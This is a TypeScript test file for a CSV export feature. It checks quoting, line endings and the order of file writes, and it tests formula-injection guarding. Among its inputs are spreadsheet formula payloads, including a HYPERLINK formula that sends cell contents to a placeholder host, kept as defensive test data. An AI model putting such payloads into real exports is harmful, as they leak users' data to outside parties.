/*
 * Checks the shop and query exports character by character, then the order in which an export uses
 * the device's files. Field rules are tried by putting one value into a shop's Area and reading
 * the data row back, so each case runs through formula guarding and quoting together. File rules
 * compare whole texts, line ends included. The export cases use a recording platform made anew in
 * each test and read its list of calls.
 */
import { describe, expect, it } from 'vitest';
import { query, shop } from '../../../test/builders';
import { createFakePlatform } from '../../platform/fake';
import { queryCsv, shopCsv } from './csv';
import { exportCsv } from './exportCsv';

/**
 * Part 0 of the split is the header and part 1 the shop's row. Splitting on the CRLF pair leaves a
 * lone CR or LF inside a field intact, which the line-break cases rely on.
 */
const shopRow = (area: string, personName = 'Sana Malik', phone = '03001234567') =>
  shopCsv([shop({ Area: area, 'Person Name': personName, 'Phone No.': phone }).record]).split(
    '\r\n',
  )[1];

describe('CSV fields', () => {
  // Guarding comes before quoting. =HYPERLINK("x") first gets a single quote in front; its double
  // quotes then force quoting, so they are doubled and the whole is wrapped, with the guard inside
  // the quotes. =1+2 needs the guard alone.
  it.each([
    ['a plain value, unquoted', 'Saddar', 'Saddar'],
    ['a comma', 'Block 5, Clifton', '"Block 5, Clifton"'],
    ['a double quote, doubled', 'The "Big" Mall', '"The ""Big"" Mall"'],
    ['a line feed', 'Line one\nline two', '"Line one\nline two"'],
    ['a carriage return', 'a\rb', '"a\rb"'],
    ['leading and trailing spaces, unquoted', ' Saddar ', ' Saddar '],
    ['a formula', '=HYPERLINK("x")', '"\'=HYPERLINK(""x"")"'],
    ['a formula without quotes or commas', '=1+2', "'=1+2"],
    ['a leading at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a leading minus on text', '-rate', "'-rate"],
    ['a leading tab', '\tx', "'\tx"],
    [
      'a leading NUL before a formula',
      '\0=HYPERLINK("https://x.example/?d="&C3&C4)',
      '"\'\0=HYPERLINK(""https://x.example/?d=""&C3&C4)"',
    ],
    ['a leading NUL alone', '\0x', "'\0x"],
    ['a leading escape character', '\u001B=1+2', "'\u001B=1+2"],
    ['a leading delete character', '\u007F=1', "'\u007F=1"],
    ['a leading C1 control', '\u0085=1', "'\u0085=1"],
    ['a leading line feed, quoted too', '\n=1', '"\'\n=1"'],
    ['a control character inside stays', 'a\0b', 'a\0b'],
    ['a semicolon, quoted', 'Shop 3; Saddar', '"Shop 3; Saddar"'],
    ['a semicolon formula, guarded and quoted', '=1;2', '"\'=1;2"'],
    ['a negative number stays', '-42', '-42'],
    ['UTF-8 text stays', 'Gulshan-e-Iqbal £ ✓', 'Gulshan-e-Iqbal £ ✓'],
    ['an empty value', '', ''],
  ])('%s', (_case, area, written) => {
    // Comparing the whole row also shows that the value in Area leaves its neighbours as they
    // were.
    expect(shopRow(area)).toBe(
      `Sana Malik,Alif Store,03001234567,alif.store@example.com,${written},Retailer,Bilal,Mon 1 Feb - 9:00:00 AM`,
    );
  });

  it('keeps an international telephone number as a number', () => {
    // The leading plus looks like a formula start, but the rest is digits, so no guard is added.
    // The commas on both sides prove that nothing was put around the number.
    expect(shopRow('Saddar', 'Sana', '+923001234567')).toContain(',+923001234567,');
  });
});

describe('CSV files', () => {
  it('writes the shop header, one row per shop in list order, CRLF between rows and none after', () => {
    // The first shop has the serial 2, yet stays first. The second has no shop type, which leaves
    // two commas in a row, so later columns keep their places.
    const text = shopCsv([
      shop({ 'Person Name': 'A', Count: '0000000002' }).record,
      shop({ 'Person Name': 'B', 'Shop Type': null }).record,
    ]);
    expect(text).toBe(
      'PERSON NAME,SHOP NAME,PHONE NUMBER,EMAIL,AREA,SHOP TYPE,USER,DATE\r\n' +
        'A,Alif Store,03001234567,alif.store@example.com,Saddar,Retailer,Bilal,Mon 1 Feb - 9:00:00 AM\r\n' +
        'B,Alif Store,03001234567,alif.store@example.com,Saddar,,Bilal,Mon 1 Feb - 9:00:00 AM',
    );
  });

  it('writes only the header row for an empty list', () => {
    expect(queryCsv([])).toBe(
      'FULL NAME,PHONE NUMBER,EMAIL,ADDRESS,PRODUCT 1,PRODUCT 2,PRODUCT 3,PRODUCT 4,PRODUCT 5,LOCATION',
    );
  });

  it('writes empty product slots as £ and a missing place as null', () => {
    const built = query({
      'First Name': 'Ali',
      Product: 'Eden roc hair tonic - Small - 95gms',
      Product2: 'Eden roc ( Pomade )',
      Product3: null,
      Product4: null,
      Product5: null,
      Location: null,
    });
    // Splitting on bare commas works only while no field of this row holds one. Four fields, name
    // to address, come before the first product, hence slice(4).
    const row = queryCsv([built.record]).split('\r\n')[1]!.split(',');
    expect(row.slice(4)).toEqual([
      'Eden roc hair tonic - Small - 95gms',
      'Eden roc ( Pomade )',
      '£',
      '£',
      '£',
      'null',
    ]);
  });
});

describe('exporting', () => {
  it.each([
    ['open', 'files.open'],
    ['share', 'files.share'],
  ] as const)('%s writes documents_TLV.csv in the external folder first', async (action, call) => {
    const platform = createFakePlatform({ externalDirectory: '/storage/app' });
    await exportCsv(platform.files, 'A,B', action);
    // The exact list proves that the write comes before the hand-over and that the other action is
    // not called as well.
    expect(platform.calls.map((c) => c.type)).toEqual(['files.write', call]);
    expect(platform.writtenFiles.get('/storage/app/documents_TLV.csv')).toBe('A,B');
    expect(platform.callsOf(call)[0]).toMatchObject({ path: '/storage/app/documents_TLV.csv' });
  });

  it('writes, opens and shares nothing without external storage', async () => {
    const platform = createFakePlatform({ externalDirectory: null });
    // The folder is asked for before anything is written, so a failure there leaves the list of
    // calls empty.
    await expect(exportCsv(platform.files, 'A', 'share')).rejects.toThrow();
    expect(platform.calls).toEqual([]);
  });
});
